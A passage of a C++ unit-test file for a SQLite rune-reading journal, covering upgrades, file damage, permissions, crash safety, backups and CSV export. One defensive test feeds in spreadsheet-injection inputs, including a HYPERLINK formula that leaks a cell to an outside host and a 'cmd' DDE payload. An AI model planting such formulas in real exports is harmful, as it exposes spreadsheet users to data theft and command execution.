INSERT INTO readings VALUES (7, 1767225600000, 180, 1, 'Две', X'0395', 'Что с домом?', 'Старая заметка', 'Всё решилось');
INSERT INTO reading_runes VALUES (7, 3, 1), (7, 21, 0);
PRAGMA application_id = 1449487466;
PRAGMA user_version = 1;
)sql");
  }
  // Opening performs the upgrade; the checks that follow see its result through the ordinary
  // calls.
  TJournal journal(path);
  const auto r = journal.Load(7);
  ASSERT_TRUE(r);
  // The old file does not say where a reading came from, so it counts as cast. In the same way a
  // change time that was not recorded reads as 0.
  EXPECT_EQ(r->source, TReadingSource::Cast);
  EXPECT_EQ(r->tpl.name, Cp("Две"));
  EXPECT_EQ(r->tpl.meanings, (std::vector<std::string>{Cp("Было"), Cp("Будет")}));
  ASSERT_EQ(r->tpl.positions.size(), 2u);
  EXPECT_EQ(r->tpl.positions[1].col, 1);
  EXPECT_EQ(r->tpl.positions[1].kind, 1);
  ASSERT_EQ(r->runes.size(), 2u);
  EXPECT_EQ(r->runes[1].rune, 21);
  EXPECT_FALSE(r->runes[1].upright);
  EXPECT_EQ(r->question, "Что с домом?");
  EXPECT_EQ(r->questionChanged, 0);
  // The old file has no search index, so one must have been built from the texts already there and
  // not only from later changes.
  EXPECT_EQ(journal.Find(Words("заметка")), std::vector<int64_t>{7});
  EXPECT_EQ(journal.Find(Words("все")), std::vector<int64_t>{7});  // the old texts' «ё» folded too
  EXPECT_EQ(r->outcome, "Всё решилось");
  EXPECT_EQ(journal.Find(RuneIs(21, TRuneLie::Reversed)), std::vector<int64_t>{7});
  // Records with the template as loaded from the old file, which shows that an upgraded journal
  // also takes new readings.
  journal.Record(Reading(r->tpl, 0, Jan1 + Day));
  EXPECT_EQ(journal.Count({}), 2);
  TRaw raw(path);
  EXPECT_EQ(raw.Int("PRAGMA user_version"), TJournal::SchemaVersion);
}

TEST(Journal, DamagedFilesAreReportedAndLeftAlone) {
  TempDir dir;
  const fs::path good = dir.Path() / "good.sqlite";
  {
    TJournal journal(good);
    std::vector<TJournalReading> many;
    // 400 readings of 13 runes give 5200 rows, enough for the rune index to have pages of its own
    // that can be damaged apart from the rest.
    for (int i = 0; i < 400; ++i) many.push_back(Reading(Template("Крест", 13), i, Jan1 + i, "вопрос " + std::to_string(i)));
    journal.RecordAll(many);
  }
  // Read after the journal was closed: while it is open, the newest changes may still be in the
  // log file beside it.
  const std::string bytes = ReadBytes(good.string());
  uint32_t indexPage = 0;
  {
    TRaw raw(good);
    // dbstat lists the pages of each table and index; this takes the last page of the rune index.
    indexPage = static_cast<uint32_t>(raw.Int("SELECT max(pageno) FROM dbstat WHERE name = 'reading_runes_rune'"));
  }
  // Page 1 holds the file header. Damage there would make the file unrecognisable and not merely
  // leave it with a broken index.
  ASSERT_GT(indexPage, 1u);
  std::string brokenIndex = bytes;
  // Pages are counted from 1, so page 3 starts at byte 2 * 4096 = 8192. Every seventh byte is
  // overwritten; the file keeps its size and its header.
  for (std::size_t i = 0; i < 4096; i += 7) brokenIndex[(indexPage - 1) * 4096 + i] = '\x5A';

  struct Case {
    const char* name;
    std::function<void(const fs::path&)> make;
    TKind kind;
  };
  // Each case builds its own file and names the failure it must lead to. The 60 bytes are less
  // than SQLite's 100-byte header; a TRaw used as a temporary closes at the end of its statement,
  // so its change is in the file before the journal opens it.
  const Case cases[] = {
      {"a text file", [&](const fs::path& p) { dir.Write(p.filename().string(), "Дата,Расклад\r\n1,2\r\n"); },
       TKind::NotDatabase},
      {"a header cut short", [&](const fs::path& p) { dir.Write(p.filename().string(), bytes.substr(0, 60)); },
       TKind::Truncated},
      {"half the file", [&](const fs::path& p) { dir.Write(p.filename().string(), bytes.substr(0, bytes.size() / 2)); },
       TKind::Truncated},
      {"an index page overwritten", [&](const fs::path& p) { dir.Write(p.filename().string(), brokenIndex); },
       TKind::Damaged},
      {"a newer schema",
       [&](const fs::path& p) {
         dir.Write(p.filename().string(), bytes);
         TRaw(p).Exec("PRAGMA user_version = " + std::to_string(TJournal::SchemaVersion + 1));
       },
       TKind::TooNew},
      {"a negative schema version",
       [&](const fs::path& p) {
         dir.Write(p.filename().string(), bytes);
         TRaw(p).Exec("PRAGMA user_version = -256");
       },
       TKind::Damaged},
      {"another program's database",
       [&](const fs::path& p) { TRaw(p).Exec("CREATE TABLE contacts(name TEXT); INSERT INTO contacts VALUES ('x')"); },
       TKind::NotJournal},
  };
  int n = 0;
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const fs::path path = dir.Path() / ("case" + std::to_string(n++) + ".sqlite");
    c.make(path);
    // Contents and modification time are taken before the attempt. A refused file must keep both
    // and get no log file beside it, so that it can still be examined or repaired.
    const std::string before = ReadBytes(path.string());
    const auto time = fs::last_write_time(path);
    EXPECT_EQ(OpenFails(path), c.kind);
    EXPECT_EQ(ReadBytes(path.string()), before);
    EXPECT_EQ(fs::last_write_time(path), time);
    EXPECT_FALSE(fs::exists(path.string() + "-wal"));
  }
  // The good file opens and keeps its readings; its check can be called off.
  TJournalCancel stop;
  // Called off before the opening starts, so the outcome does not depend on how fast the check
  // runs.
  stop.Cancel();
  try {
    TJournal cancelled(good, &stop);
    ADD_FAILURE() << "not called off";
  } catch (const TJournalError& error) {
    EXPECT_EQ(error.kind, TKind::Cancelled);
  }
  // The opening that was called off changed nothing, and the next one without a cancel finds all
  // 400 readings.
  EXPECT_EQ(ReadBytes(good.string()), bytes);
  EXPECT_EQ(TJournal(good).Count({}), 400);
}

// The quick check at opening finds pages that do not read; the full one also finds an index
// that no longer matches its table. A file opened without a check is still checked when
// opening would write to it. A file refused is left as it was.
TEST(Journal, QuickAndFullChecks) {
  TempDir dir;
  const fs::path good = dir.Path() / "good.sqlite";
  {
    TJournal journal(good);
    std::vector<TJournalReading> many;
    for (int i = 0; i < 400; ++i) many.push_back(Reading(Template("Крест", 13), i, Jan1 + i, "вопрос"));
    journal.RecordAll(many);
  }
  // Copies the file while no journal has it open, so that the copy is complete without a log file.
  // Each kind of damage gets its own copy.
  const auto copy = [&](const std::string& name) {
    const fs::path path = dir.Path() / name;
    fs::copy_file(good, path);
    return path;
  };
  const fs::path pages = copy("pages.sqlite"), index = copy("index.sqlite"), pagesOld = copy("pages-old.sqlite");
  OverwriteIndexPage(pages);
  MismatchIndex(index);
  OverwriteIndexPage(pagesOld);
  {
    // A file not yet in write-ahead-log mode (as a backup copy is): opening it would write.
    std::fstream header(pagesOld, std::ios::in | std::ios::out | std::ios::binary);
    // Bytes 18 and 19 of an SQLite header give the write and read format: 1 is the older rollback
    // mode, 2 the write-ahead log. With both at 1 the journal must switch the mode, and that is a
    // write.
    header.seekp(18);
    header.write("\x01\x01", 2);
  }
  struct Case {
    fs::path path;
    TJournalCheck atOpening;
    std::optional<TKind> opening;      // the opening's failure
    std::optional<TKind> fullCheck;    // then CheckIntegrity(Full)'s, when it opened
  };
  // With no check the damaged pages get through the opening, but the same damage in pagesOld is
  // caught because the switch of mode would write. A mismatched index passes the quick check and
  // is found only by the full one.
  const Case cases[] = {
      {good, TJournalCheck::Full, {}, {}},
      {pages, TJournalCheck::Quick, TKind::Damaged, {}},
      {pages, TJournalCheck::None, {}, TKind::Damaged},
      {pagesOld, TJournalCheck::None, TKind::Damaged, {}},
      {index, TJournalCheck::Quick, {}, TKind::Damaged},
      {index, TJournalCheck::Full, TKind::Damaged, {}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.path.filename().string() + " checked " + std::to_string(static_cast<int>(c.atOpening)));
    const std::string before = ReadBytes(c.path.string());
    std::optional<TKind> opening, full;
    try {
      TJournal journal(c.path, nullptr, c.atOpening);
      try {
        // Reached only if the opening succeeded. The inner catch keeps a failure of this check
        // apart from a failure to open.
        journal.CheckIntegrity(TJournalCheck::Full);
      } catch (const TJournalError& error) {
        full = error.kind;
        EXPECT_STREQ(error.what(), "Файл журнала повреждён: он не проходит проверку целостности");
      }
    } catch (const TJournalError& error) {
      opening = error.kind;
      EXPECT_EQ(ReadBytes(c.path.string()), before);
    }
    EXPECT_EQ(opening, c.opening);
    EXPECT_EQ(full, c.fullCheck);
  }
  // A check can be called off.
  TJournal journal(good);
  TJournalCancel stop;
  stop.Cancel();
  try {
    // An explicit check heeds the cancel as well; the journal itself was opened without one.
    journal.CheckIntegrity(TJournalCheck::Full, &stop);
    ADD_FAILURE() << "not called off";
  } catch (const TJournalError& error) {
    EXPECT_EQ(error.kind, TKind::Cancelled);
  }
}

TEST(Journal, FolderOrFileThatCannotBeWritten) {
  TempDir dir;
  // A file where the folder should be: no user can create the folder.
  dir.Write("blocker", "x");
  EXPECT_EQ(OpenFails(dir.Path() / "blocker" / "velanta" / "journal.sqlite"), TKind::Unwritable);
  // An empty path is refused with the same kind of error; it is what DefaultJournalPath returns
  // when no variable is set.
  EXPECT_EQ(OpenFails({}), TKind::Unwritable);

  const fs::path readOnly = dir.Path() / "ro";
  fs::create_directories(readOnly);
  { TJournal journal(readOnly / "journal.sqlite"); }
  // The journals are made first and the rights taken away afterwards, since nothing could be
  // created in the folder once it is read-only.
  fs::permissions(readOnly / "journal.sqlite", fs::perms::owner_read, fs::perm_options::replace);
  fs::permissions(readOnly, fs::perms::owner_read | fs::perms::owner_exec, fs::perm_options::replace);
  const fs::path writable = dir.Path() / "rw";
  fs::create_directories(writable);
  { TJournal journal(writable / "journal.sqlite"); }
  // Others may read the file because the child may run as another user. What stops it must be the
  // missing right to write, not a file it cannot even read.
  fs::permissions(writable / "journal.sqlite", fs::perms::owner_read | fs::perms::others_read,
                  fs::perm_options::replace);
  fs::permissions(writable, fs::perms::all, fs::perm_options::replace);
  // The owner of everything may write anywhere; the check runs as an ordinary user then.
  const pid_t child = fork();
  ASSERT_GE(child, 0);
  // The child leaves through _exit on each path, so it neither goes on with the parent's tests nor
  // runs the destructor that removes the shared folder.
  if (child == 0) {
    if (geteuid() == 0) {
      // The other user has to be able to pass through the temporary folder to reach the cases
      // inside it.
      fs::permissions(dir.Path(), fs::perms::all, fs::perm_options::add);
      // The group is changed first: once the user is no longer root, the process has lost the
      // right to change its group.
      if (setgid(65534) != 0 || setuid(65534) != 0) _exit(3);
    }
    int failures = 0;
    // What must be named: the read-only folder, or the read-only file in a folder that is not.
    const std::pair<fs::path, const char*> cases[] = {
        {readOnly / "new" / "journal.sqlite", "журнала"},
        {readOnly / "journal.sqlite", "Папка журнала доступна только для чтения"},
        {writable / "journal.sqlite", "Файл журнала доступен только для чтения"},
    };
    for (const auto& [path, named] : cases) {
      try {
        TJournal journal(path);
        ++failures;
      } catch (const TJournalError& error) {
        // The message is checked too, since it must tell a read-only folder from a read-only file;
        // the kind is the same for both.
        if (error.kind != TKind::Unwritable || std::string(error.what()).find(named) == std::string::npos) ++failures;
      }
    }
    std::error_code ignored;
    for (const char* side : {"-wal", "-shm"}) {
      // A refused opening must not leave log files in the folder that can be written to. Adding 10
      // for each keeps these apart from failed cases in the exit status: 12 means two cases and
      // one leftover file.
      if (fs::exists(writable / (std::string("journal.sqlite") + side), ignored)) failures += 10;
    }
    _exit(failures);
  }
  int status = 0;
  waitpid(child, &status, 0);
  ASSERT_TRUE(WIFEXITED(status));
  EXPECT_EQ(WEXITSTATUS(status), 0);
}

// A full disk, as a file size limit: the write that does not fit is refused with a message
// and takes nothing with it; the readings before it stay.
// A pipe, a device or a folder in the journal's place is refused at once: opening a pipe would
// wait for a writer for ever. None of them is offered to be replaced by a new journal beside it.
TEST(Journal, SpecialFilesAreRefusedAtOnce) {
  TempDir dir;
  const fs::path fifo = dir.Path() / "journal.sqlite";
  ASSERT_EQ(mkfifo(fifo.c_str(), 0600), 0);
  fs::create_directories(dir.Path() / "folder.sqlite");
  // Each message must name what stands in the journal's place, so the user learns why the path was
  // refused.
  const std::pair<fs::path, const char*> cases[] = {
      {fifo, "канал (FIFO)"},
      {"/dev/zero", "устройство"},
      {dir.Path() / "folder.sqlite", "папка"},
  };
  for (const auto& [path, named] : cases) {
    try {
      TJournal journal(path);
      ADD_FAILURE() << "opened " << path;
    } catch (const TJournalError& error) {
      EXPECT_EQ(error.kind, TKind::Unwritable) << path;
      // An error that counts as damage would bring the offer of a new journal beside the old one,
      // which makes no sense for these paths.
      EXPECT_FALSE(error.Damaged()) << path;
      EXPECT_NE(std::string(error.what()).find(named), std::string::npos) << error.what();
    }
  }
  EXPECT_TRUE(fs::is_fifo(fifo));
  EXPECT_FALSE(fs::exists(dir.Path() / "journal.sqlite-wal"));
}

// A damaged row's time or offset far out of range reads as the nearest real date.
TEST(Journal, OutOfRangeTimesAreBroughtIntoRange) {
  TFiveReadings f;
  sqlite3* db = nullptr;
  ASSERT_EQ(sqlite3_open(f.journal.Path().c_str(), &db), SQLITE_OK);
  // The ids 1 and 2 are the first two readings of a fresh journal. The values are written around
  // TJournal and lie at or next to the ends of the 64-bit and 32-bit ranges.
  ASSERT_EQ(sqlite3_exec(db,
                         "UPDATE readings SET cast_utc = 9223372036854775807, utc_offset = -2147483648 WHERE id = 1;"
                         "UPDATE readings SET cast_utc = -9223372036854775807, utc_offset = 2147483647 WHERE id = 2",
                         nullptr, nullptr, nullptr),
            SQLITE_OK);
  sqlite3_close(db);
  const auto late = f.journal.Load(1), early = f.journal.Load(2);
  ASSERT_TRUE(late && early);
  EXPECT_EQ(late->castUtcMs, LatestCastUtcMs);
  EXPECT_EQ(late->utcOffsetMin, -UtcOffsetLimitMin);
  EXPECT_EQ(early->castUtcMs, EarliestCastUtcMs);
  EXPECT_EQ(early->utcOffsetMin, UtcOffsetLimitMin);
  const std::vector<int64_t> both = {1, 2};
  // Rows builds its results for the list apart from a full Load, so the limits are checked on both
  // ways out.
  const std::vector<TReadingRow> rows = f.journal.Rows(both);
  ASSERT_EQ(rows.size(), 2u);
  EXPECT_EQ(rows[0].utcOffsetMin, -UtcOffsetLimitMin);
  EXPECT_EQ(rows[1].castUtcMs, EarliestCastUtcMs);
  const std::string csv = ReadingsCsv({*late, *early});
  // The limited times must also print as dates. The year stands without leading zeros, so the
  // early one begins with "1-01-02".
  EXPECT_NE(csv.find("\r\n9999-12-29 "), std::string::npos) << csv;
  EXPECT_NE(csv.find("\r\n1-01-02 "), std::string::npos) << csv;
}

TEST(Journal, AFullDiskRefusesTheChangeAndKeepsWhatWasThere) {
  TempDir dir;
  const fs::path path = dir.Path() / "journal.sqlite";
  { TJournal(path).Record(Reading(Template("Крест", 5), 0, Jan1, "до")); }
  // The pipe carries one number from the child: how many readings were recorded before the write
  // that failed.
  int pipeFds[2];
  ASSERT_EQ(pipe(pipeFds), 0);
  const pid_t child = fork();
  ASSERT_GE(child, 0);
  if (child == 0) {
    close(pipeFds[0]);
    signal(SIGXFSZ, SIG_IGN);  // a write past the limit then fails as on a full disk
    // The limit of 262144 bytes applies to each file the child writes, the log included. Each
    // reading carries 20000 bytes of notes, so the limit is met long before the loop reaches 1000.
    const rlimit limit{256 * 1024, 256 * 1024};
    setrlimit(RLIMIT_FSIZE, &limit);
    int64_t recorded = 0;
    try {
      TJournal journal(path);
      for (int i = 0; i < 1000; ++i) {
        TJournalReading reading = Reading(Template("Крест", 5), i, Jan1 + i);
        reading.notes = std::string(20000, 'n');
        journal.Record(reading);
        // Counted only after Record has returned; the reading that fails is not included.
        ++recorded;
      }
    } catch (const TJournalError& error) {
      const std::string message = error.what();
      // Status 0 requires the right kind of error, a message and a delivered count. Running
      // through the whole loop without an error ends in 1 as well.
      if (error.kind == TKind::WriteFailed && !message.empty() && write(pipeFds[1], &recorded, sizeof recorded)) _exit(0);
    }
    _exit(1);
  }
  // The parent must give up its writing end, or the read below would wait for ever if the child
  // died without sending anything.
  close(pipeFds[1]);
  int status = 0;
  waitpid(child, &status, 0);
  int64_t recorded = -1;
  ASSERT_EQ(read(pipeFds[0], &recorded, sizeof recorded), static_cast<ssize_t>(sizeof recorded));
  close(pipeFds[0]);
  ASSERT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0) << "the failed write was not reported";
  TJournal journal(path);
  // The readings the child counted and the one recorded before it was started. The failed reading
  // must have left nothing, not even a part.
  EXPECT_EQ(journal.Count({}), recorded + 1);
  EXPECT_EQ(journal.Find(Words("до")).size(), 1u);
  EXPECT_EQ(TRaw(path).Text("PRAGMA integrity_check"), "ok");
}

// Starts a writer again and again on one file, kills it at a random moment, and at the end
// requires each reading that the writer reported. Each new opening also has to cope with what the
// last kill left.
TEST(Journal, EveryReadingWhoseWriteReturnedSurvivesAKill) {
  TempDir dir;
  const fs::path path = dir.Path() / "journal.sqlite";
  { TJournal journal(path); }
  const TRuneDeskTpl tpl = Template("Крест", 13);
  // The fixed seed repeats the same delays in each run, although the moment a kill really hits
  // still depends on the machine.
  std::mt19937 random(12345);
  std::set<int64_t> written;
  for (int round = 0; round < 300; ++round) {
    int pipeFds[2];
    ASSERT_EQ(pipe(pipeFds), 0);
    const pid_t child = fork();
    ASSERT_GE(child, 0);
    if (child == 0) {
      close(pipeFds[0]);
      TJournal journal(path);
      // 0 tells the parent that the journal is open. It is not a reading's id, and the parent
      // leaves it out when it collects them.
      const int64_t ready = 0;
      if (write(pipeFds[1], &ready, sizeof ready) != sizeof ready) _exit(1);
      for (int i = 0;; ++i) {
        TJournalReading reading = Reading(tpl, i, Jan1 + i, "вопрос");
        const int64_t id = journal.Record(reading);
        // Adds a second, larger kind of write to every third reading, so that a kill can also fall
        // into a change of text.
        if (i % 3 == 0) journal.SetText(id, TReadingText::Notes, std::string(3000, 'n'));
        // The id is sent only after the writes have returned, which makes each id the parent
        // receives a promise to be kept. Writes this small go into a pipe whole, so a kill cannot
        // leave half an id.
        if (write(pipeFds[1], &id, sizeof id) != sizeof id) _exit(1);
      }
    }
    // With its own writing end closed, the parent's reads come to an end once the child is dead.
    close(pipeFds[1]);
    int64_t id = 0;
    // Most rounds are killed while writing; every fourth one at any moment, opening included.
    if (round % 4 != 0 && read(pipeFds[0], &id, sizeof id) != sizeof id) ADD_FAILURE() << "the writer did not start";
    // Every fourth round is killed only after a first reading was written.
    if (round % 4 == 1 && read(pipeFds[0], &id, sizeof id) == sizeof id) written.insert(id);
    // Waits from 0 to 6 milliseconds, so that the kill falls at different points of the work.
    usleep(std::uniform_int_distribution<useconds_t>(0, 6000)(random));
    kill(child, SIGKILL);
    waitpid(child, nullptr, 0);
    // What the child wrote before it died is still in the pipe; those readings count as written
    // too.
    while (read(pipeFds[0], &id, sizeof id) == sizeof id) {
      if (id != 0) written.insert(id);
    }
    close(pipeFds[0]);
  }
  TJournal journal(path);
  TRaw raw(path);
  EXPECT_EQ(raw.Text("PRAGMA integrity_check"), "ok");
  const auto ids = journal.Find({});
  const std::set<int64_t> present(ids.begin(), ids.end());
  for (int64_t id : written) ASSERT_TRUE(present.count(id)) << "reading " << id << " lost";
  // Of the 300 rounds, the 75 with round % 4 == 1 wait for a first id before the kill. Fewer ids
  // would mean that the test had not really tested the writing.
  EXPECT_GE(written.size(), 75u);
}

TEST(Journal, TwoProgramsWriteAtOnce) {
  TempDir dir;
  const fs::path path = dir.Path() / "journal.sqlite";
  { TJournal journal(path); }
  pid_t children[2];
  // A child ends inside the loop, so only the parent forks the second one and just two writers
  // run.
  for (pid_t& child : children) {
    child = fork();
    ASSERT_GE(child, 0);
    if (child == 0) {
      try {
        TJournal journal(path);
        const TRuneDeskTpl tpl = Template("Три руны", 3);
        // Both record as fast as they can with no pause between them. Waiting for the other's lock
        // must not surface as an error, which would end the child with status 1.
        for (int i = 0; i < 1000; ++i) journal.Record(Reading(tpl, i, Jan1 + i));
      } catch (...) {
        _exit(1);
      }
      _exit(0);
    }
  }
  for (pid_t child : children) {
    int status = 0;
    waitpid(child, &status, 0);
    EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0);
  }
  EXPECT_EQ(TJournal(path).Count({}), 2000);
}

TEST(Journal, BackupIsAWholeFileThatOpensAsTheJournal) {
  TFiveReadings f;
  const fs::path target = f.dir.Path() / "copy.sqlite";
  // The target already exists and is no database; the backup has to replace it wholly.
  f.dir.Write("copy.sqlite", "an older copy");
  f.journal.Backup(target);
  // Neither a temporary file nor a log may stay behind, since the user may carry off the one file
  // alone.
  EXPECT_FALSE(fs::exists(target.string() + ".tmp"));
  EXPECT_FALSE(fs::exists(target.string() + "-wal"));
  f.journal.Record(Reading(f.three, 3, Jan1));  // the journal goes on after the copy
  TJournal copy(target);
  // The reading recorded after the backup is not in the copy, and the search index came along with
  // the readings.
  EXPECT_EQ(copy.Find({}), f.Ids({4, 3, 2, 1, 0}));
  EXPECT_EQ(copy.Find(Words("ёлка")), f.Ids({1}));

  f.dir.Write("blocker", "x");
  EXPECT_THROW(f.journal.Backup(f.dir.Path() / "blocker" / "copy.sqlite"), TJournalError);
  // Never over the journal itself, under whatever name.
  EXPECT_THROW(f.journal.Backup(f.dir.Path() / "." / "journal.sqlite"), TJournalError);
  // The export obeys the same rule; otherwise a CSV text would take the place of the database.
  EXPECT_THROW(f.journal.ExportCsv(f.ids, f.journal.Path()), TJournalError);
  EXPECT_EQ(f.journal.Count({}), 6);
}

// A journal that fails the full check is still copied whole, and the user is told that the
// copy is as damaged as the journal.
TEST(Journal, BackupOfAJournalThatFailsTheFullCheckIsWrittenAndSaysSo) {
  TempDir dir;
  const fs::path path = dir.Path() / "journal.sqlite", target = dir.Path() / "copy.sqlite";
  {
    TJournal journal(path);
    for (int i = 0; i < 3; ++i) journal.Record(Reading(Template("Три", 3), i, Jan1 + i * Day));
  }
  // Done between two openings, so that no open journal holds the file while it is altered.
  MismatchIndex(path);
  // The opening's default check lets this damage pass; it is the backup that brings it to light.
  TJournal journal(path);
  try {
    journal.Backup(target);
    ADD_FAILURE() << "the damage went untold";
  } catch (const TJournalError& error) {
    EXPECT_EQ(error.kind, TKind::Damaged);
    // The error names the copy and not the journal, and it comes after the copy was written: the
    // count below reads it.
    EXPECT_EQ(error.path, target);
    EXPECT_NE(std::string(error.what()).find("Резервная копия записана"), std::string::npos) << error.what();
  }
  EXPECT_EQ(TJournal(target).Count({}), 3);
}

// The backup is saved as every file the user keeps: a link is written through, a read-only
// file, a folder and a missing folder are refused with a reason, and no neighbour is touched.
TEST(Journal, BackupFollowsTheRulesOfEverySave) {
  TFiveReadings f;
  f.dir.Write("real.sqlite", "old");
  fs::create_symlink(f.dir.Path() / "real.sqlite", f.dir.Path() / "link.sqlite");
  f.journal.Backup(f.dir.Path() / "link.sqlite");
  // The link must still be a link afterwards, with the copy in the file it points to.
  EXPECT_TRUE(fs::is_symlink(f.dir.Path() / "link.sqlite"));
  EXPECT_EQ(TJournal(f.dir.Path() / "real.sqlite").Count({}), 5);

  // A file with an obvious temporary name may belong to the user, so the backup must not use or
  // remove it.
  f.dir.Write("x.sqlite.tmp", "the user's own");
  f.journal.Backup(f.dir.Path() / "x.sqlite");
  EXPECT_EQ(ReadBytes(f.dir.File("x.sqlite.tmp")), "the user's own");

  f.dir.Write("ro.sqlite", "keep me");
  fs::permissions(f.dir.Path() / "ro.sqlite", fs::perms::owner_read | fs::perms::group_read, fs::perm_options::replace);
  fs::create_directories(f.dir.Path() / "folder.sqlite");
  const std::pair<fs::path, const char*> refused[] = {
      {f.dir.Path() / "ro.sqlite", "только для чтения"},
      {f.dir.Path() / "folder.sqlite", "папка"},
      {f.dir.Path() / "no" / "such" / "x.sqlite", "нет папки"},
  };
  for (const auto& [target, reason] : refused) {
    try {
      f.journal.Backup(target);
      ADD_FAILURE() << "written " << target;
    } catch (const TJournalError& error) {
      EXPECT_NE(std::string(error.what()).find(reason), std::string::npos) << error.what();
      // "Success" is the system's text for error number 0. It would show up if the message were
      // built from an errno that the refusal had not set.
      EXPECT_EQ(std::string(error.what()).find("Success"), std::string::npos) << error.what();
    }
  }
  // A refused target keeps its contents and its rights, and no missing folders are created on the
  // way.
  EXPECT_EQ(ReadBytes(f.dir.File("ro.sqlite")), "keep me");
  EXPECT_EQ(fs::status(f.dir.Path() / "ro.sqlite").permissions(), fs::perms::owner_read | fs::perms::group_read);
  EXPECT_FALSE(fs::exists(f.dir.Path() / "no"));
}

TEST(Journal, CsvHasAHeaderAndQuotesWhatNeedsIt) {
  TRuneValues values;
  // Names are looked up by rune number, so reading r, with runes 1 and 0, shows "Ансуз" first and
  // "Вуньо" second.
  values[0].name = Cp("Вуньо");
  values[1].name = Cp("Ансуз");
  TJournalReading r;
  // The file gives local time: 01:00:05 UTC and an offset of 180 minutes print as 04:00:05.
  r.castUtcMs = Jan1 + 3600000 + 5000;  // 01:00:05 UTC
  r.utcOffsetMin = 180;
  r.tpl = Template("Две, руны", 2);
  r.runes = {{1, true}, {0, false}};
  r.question = "Он сказал \"да\"";
  r.notes = "строка 1\nстрока 2";
  r.outcome = "";
  // Has one position fewer, to show that the reading with the most positions sets the number of
  // columns. The shorter one fills the four cells of its second position with nothing, so the last
  // column still lines up.
  TJournalReading shorter = r;
  shorter.tpl = Template("Одна", 1);
  shorter.runes = {{0, true}};
  shorter.question = shorter.notes = "";
  shorter.source = TReadingSource::Entered;
  EXPECT_EQ(ReadingsCsv({r, shorter}, values),
            "\xEF\xBB\xBF"  // a byte-order mark, then the columns as before and one at the end
            "Дата,Расклад,Вопрос,Заметки,Как вышло,"
            "Позиция 1,Значение 1,Руна 1,Положение 1,Позиция 2,Значение 2,Руна 2,Положение 2,Введён вручную\r\n"
            "2026-01-01 04:00:05,\"Две, руны\",\"Он сказал \"\"да\"\"\",\"строка 1\nстрока 2\",,"
            "1,Значение 0,Ансуз,прямая,2,Значение 1,Вуньо,перевёрнутая,нет\r\n"
            "2026-01-01 04:00:05,Одна,,,,1,Значение 0,Вуньо,прямая,,,,,да\r\n");

  TempDir dir;
  TJournal journal(dir.Path() / "journal.sqlite");
  // A braced list is evaluated from left to right, so the shorter reading gets the first id. The
  // export must follow the order of the ids it is given.
  const std::vector<int64_t> ids = {journal.Record(shorter), journal.Record(r)};
  journal.ExportCsv(ids, dir.Path() / "out.csv", values);
  EXPECT_EQ(ReadBytes(dir.File("out.csv")), ReadingsCsv({shorter, r}, values));
}

// A field that a spreadsheet would run as a formula reads as text: a leading apostrophe inside
// quotes, whoever wrote it (the user, or the knowledge files). NUL and bytes that are not UTF-8
// never reach the file.
TEST(Journal, CsvFieldsNeverReadAsFormulas) {
  TRuneValues values;
  values[0].name = Cp("-Феху");
  TJournalReading r;
  r.castUtcMs = Jan1;
  r.tpl = Template("@SUM(A1)", 1);
  r.tpl.meanings[0] = "\t=1+1";
  r.runes = {{0, true}};
  r.question = "=HYPERLINK(\"http://example.org/?\"&D2)";
  r.notes = "+cmd|' /C calc'!A0";
  r.outcome = "\r=1+1";
  const std::string csv = ReadingsCsv({r}, values);
  // Passes over the header line and its two-byte line end.
  const std::string line = csv.substr(csv.find("\r\n") + 2);
  EXPECT_EQ(line,
            "2026-01-01 00:00:00,\"'@SUM(A1)\",\"'=HYPERLINK(\"\"http://example.org/?\"\"&D2)\",\"'+cmd|' /C "
            "calc'!A0\",\"'\r=1+1\",1,\"'\t=1+1\",\"'-Феху\",прямая,нет\r\n");

  r.tpl = Template("plain", 1);
  r.question = std::string("a\0b", 3);
  // Three kinds of broken bytes: a lead byte without its continuation, an encoded surrogate, and a
  // byte that cannot occur in UTF-8.
  r.notes = "bad \xC3\x28 \xED\xA0\x80 \xF5";
  r.outcome = "1-2 = 3, @home";  // dangerous only at the start
  const std::string cleaned = ReadingsCsv({r}, values);
  EXPECT_EQ(cleaned.find('\0'), std::string::npos);
  EXPECT_TRUE(IsUtf8(cleaned));
  // The NUL is replaced by U+FFFD, not dropped. The literal is split because "b" is a hexadecimal
  // digit and would be read as part of the escape before it.
  EXPECT_NE(cleaned.find("a\xEF\xBF\xBD" "b"), std::string::npos);
  // Quoted for its comma alone: no apostrophe is added, as the signs do not stand at the start.
  EXPECT_NE(cleaned.find("\"1-2 = 3, @home\""), std::string::npos) << cleaned;
}

TEST(Journal, PathsForTheUser) {
  struct Case {
    std::map<std::string, std::string> env;
    std::string expected;
  };
  // XDG_DATA_HOME counts only when it is an absolute path; an empty or relative one gives way to
  // the folder under HOME. Without either variable the path is empty.
  const Case cases[] = {
      {{{"XDG_DATA_HOME", "/data"}, {"HOME", "/home/a"}}, "/data/velanta/journal.sqlite"},
      {{{"XDG_DATA_HOME", ""}, {"HOME", "/home/a"}}, "/home/a/.local/share/velanta/journal.sqlite"},
      {{{"XDG_DATA_HOME", "relative"}, {"HOME", "/home/a"}}, "/home/a/.local/share/velanta/journal.sqlite"},
      {{}, ""},
  };
  for (const Case& c : cases) {
    // Stands in for getenv and likewise gives nullptr for a variable that is not set, so the test
    // does not touch the real environment.
    const auto env = [&](const char* name) -> const char* {
      const auto found = c.env.find(name);
      return found == c.env.end() ? nullptr : found->second.c_str();
    };
    EXPECT_EQ(DefaultJournalPath(env).string(), c.expected);
  }
  TempDir dir;
  const fs::path path = dir.Path() / "journal.sqlite";
  EXPECT_EQ(FreePathBeside(path), dir.Path() / "journal-2.sqlite");
  dir.Write("journal-2.sqlite", "");
  dir.Write("journal-3.sqlite-wal", "");
  // Number 2 is taken by a file and number 3 by a log alone. A new database next to a foreign log
  // would be opened together with it, so a name is free only if its side files are absent too.
  EXPECT_EQ(FreePathBeside(path), dir.Path() / "journal-4.sqlite");
}
